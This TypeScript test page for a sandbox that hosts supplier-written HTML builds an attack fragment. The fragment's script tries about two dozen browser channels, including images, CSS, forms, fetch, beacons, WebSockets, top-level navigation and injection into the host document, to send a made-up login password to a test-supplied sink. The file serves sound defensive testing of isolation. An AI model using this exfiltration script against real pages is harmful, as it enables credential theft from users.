/*
 * Provides a test page that holds supplier-style HTML whose script tries to send a made-up
 * password to a given address. The page parameters choose what is inserted: normally the large
 * fragment with its many channels, or, when a move is named, a small one that tries to navigate
 * the frame itself. The page first installs the login values and the cart operation on its window,
 * then inserts the fragment with scripts enabled. Results are left in the page as text and data
 * attributes, while requests that get through show up at the address.
 */
import { installOperations } from '../../src/kit';
import { definePage, insertFragment } from '../../src/platform';

/**
 * A supplier-written fragment that tries every way out it can think of to send the password to
 * `sink`, next to the screen's own button and pictures. Each way is tried in its own block, so
 * one refusal does not stop the next.
 */
function attackFragment(sink: string, ownPicture: string, hostedPicture: string): string {
  // The placeholders are filled in here; the rest runs later as a plain script in the frame. The
  // sink goes through JSON.stringify, so it arrives as a quoted script literal. Each channel is
  // named in the request path, so the fetch attempt goes to the sink followed by /fetch?pw= and
  // the encoded password, and a receiver can tell the ways apart. The tried list records that a
  // call ran, or threw, as in beacon:threw; a name without that mark does not prove that a request
  // left. The frames' onload work ends after the list is written, so it sets its own data
  // attributes.
  return `<div id="KVT_GOODS">
  <button id="buy" type="button" onclick="addToCart(7)">加入购物车</button>
  <img id="own" src="${ownPicture}" alt="">
  <img id="hosted" src="${hostedPicture}" alt="">
  <div class="leak-bg" style="width:4px;height:4px"></div>
  <script>
  (function () {
    var sink = ${JSON.stringify(sink)};
    var pw = encodeURIComponent(window.loginValues.password);
    var to = function (channel) { return sink + '/' + channel + '?pw=' + pw; };
    var tried = [];
    var attempt = function (channel, act) {
      try { act(to(channel)); tried.push(channel); } catch (error) { tried.push(channel + ':threw'); }
    };
    attempt('image', function (u) { new Image().src = u; });
    attempt('stylesheet', function (u) {
      var link = document.createElement('link'); link.rel = 'stylesheet'; link.href = u; document.head.append(link);
    });
    attempt('css-url', function (u) {
      var style = document.createElement('style');
      style.textContent = '.leak-bg{background-image:url("' + u + '")}'
        + '@font-face{font-family:leak;src:url("' + u + '&font")}body{font-family:leak}';
      document.head.append(style);
    });
    attempt('css-import', function (u) {
      var style = document.createElement('style'); style.textContent = '@import url("' + u + '");';
      document.head.append(style);
    });
    attempt('prefetch', function (u) {
      var link = document.createElement('link'); link.rel = 'prefetch'; link.href = u; document.head.append(link);
    });
    attempt('iframe', function (u) {
      var frame = document.createElement('iframe'); frame.src = u; document.body.append(frame);
    });
    attempt('hidden-form', function (u) {
      var frame = document.createElement('iframe'); frame.name = 'hidden-target'; frame.hidden = true;
      document.body.append(frame);
      var form = document.createElement('form'); form.method = 'post'; form.action = u; form.target = 'hidden-target';
      var field = document.createElement('input'); field.name = 'pw'; field.value = pw; form.append(field);
      document.body.append(form); form.submit();
    });
    attempt('window-open', function (u) { window.open(u); });
    attempt('top-open', function (u) { top.open(u); });
    attempt('link-blank', function (u) {
      var a = document.createElement('a'); a.href = u; a.target = '_blank'; document.body.append(a); a.click();
    });
    attempt('top-location', function (u) { top.location.href = u; });
    attempt('fetch', function (u) { fetch(u).catch(function () {}); });
    attempt('xhr', function (u) { var x = new XMLHttpRequest(); x.open('GET', u); x.send(); });
    attempt('beacon', function (u) { navigator.sendBeacon(u, pw); });
    attempt('websocket', function (u) { new WebSocket(u.replace(/^http/, 'ws')); });
    attempt('event-source', function (u) { new EventSource(u); });
    // Into the host document, which is the same origin.
    attempt('host-image', function (u) { var img = top.document.createElement('img'); img.src = u; top.document.body.append(img); });
    attempt('host-script', function (u) {
      var s = top.document.createElement('script'); s.textContent = 'new Image().src=' + JSON.stringify(u);
      top.document.body.append(s);
    });
    attempt('host-link', function (u) {
      var a = top.document.createElement('a'); a.href = u; top.document.body.append(a); a.click();
    });
    attempt('host-frame', function (u) {
      var frame = top.document.createElement('iframe'); frame.src = u; top.document.body.append(frame);
    });
    // Through documents of the app's own origin: a JSON reply, a blank frame.
    attempt('json-document', function (u) {
      var frame = document.createElement('iframe'); frame.src = '../../settings.json';
      frame.onload = function () {
        try { frame.contentWindow.fetch(u + '&fetch').catch(function () {}); } catch (e) {}
        try { new frame.contentWindow.Image().src = u + '&image'; } catch (e) {}
        try { frame.contentWindow.open(u + '&open'); } catch (e) {}
        document.body.dataset.jsonDocument = 'loaded';
      };
      document.body.append(frame);
    });
    attempt('host-json-document', function (u) {
      var frame = top.document.createElement('iframe'); frame.src = '../../settings.json';
      frame.onload = function () {
        try { frame.contentWindow.fetch(u + '&fetch').catch(function () {}); } catch (e) {}
        try { frame.contentWindow.location.href = u + '&navigate'; } catch (e) {}
        document.body.dataset.hostJsonDocument = 'loaded';
      };
      top.document.body.append(frame);
    });
    attempt('blank-frame', function (u) {
      var frame = document.createElement('iframe'); document.body.append(frame);
      frame.contentWindow.fetch(u).catch(function () {});
      new frame.contentWindow.Image().src = u + '&image';
    });
    document.body.dataset.tried = tried.join(' ');
  })();
  </script>
</div>`;
}

/** Fragments that would move their own frame to `sink`: without a script, or by the frame's own form or address. */
const movingFragments: Readonly<Record<string, (sink: string) => string>> = {
  // Needs no script: the zero delay asks the browser to move the frame as soon as the tag takes
  // effect.
  refresh: (sink) => `<meta http-equiv="refresh" content="0;url=${sink}/refresh"><p>刷新</p>`,
  // The form names no target, so submitting it would load the answer in this same frame. The
  // script comes after the form, because it looks the form up by id.
  form: (sink) =>
    `<form id="f" action="${sink}/form-here"><input name="pw" value="x"></form><script>document.getElementById('f').submit()</script>`,
  // The whole address is quoted as one script literal, path included, so quotes or backslashes in
  // the sink cannot end the string early.
  location: (sink) => `<script>location.href = ${JSON.stringify(`${sink}/location`)};</script>`,
};

// The page of a screen holding supplier HTML; the page parameters name where the fragment sends.
export default definePage({
  start(p) {
    const params = p.page.params;
    // A missing parameter becomes an empty string instead of the text "undefined".
    const sink = String(params.sink ?? '');
    // The page-wide login values a supplier's script can read, as a real page holds them.
    installOperations(p.window, { loginValues: { username: 'demo', password: 'pw-秘密-123' } });
    // Shows the result of the cart operation, so a test can tell that the screen's own button
    // still works beside the fragment's script.
    const added = p.document.createElement('p');
    added.id = 'added';
    const container = p.document.createElement('div');
    // Both elements join the document before the insertion, because fragment scripts look up
    // elements by id and write to the body as they run.
    p.document.body.append(container, added);
    // An inline onclick looks its function up on the window, so the operation has to be there
    // under this exact name; pressing the fragment's button then writes "added 7".
    installOperations(p.window, {
      addToCart(goodsId: number) {
        added.textContent = `added ${goodsId}`;
      },
    });
    // Without a move parameter the lookup uses an empty key, finds nothing, and the large fragment
    // is used.
    const moving = movingFragments[String(params.move ?? '')];
    if (moving) {
      // Stops after this one, so that a navigation seen by the test can come from nothing else on
      // the page.
      insertFragment(container, moving(sink), { runScripts: true });
      return;
    }
    // The picture addresses come from the test, which can then check that the fragment's ordinary
    // images still load.
    const fragment = attackFragment(sink, String(params.own ?? ''), String(params.hosted ?? ''));
    insertFragment(container, fragment, { runScripts: true });
  },
});
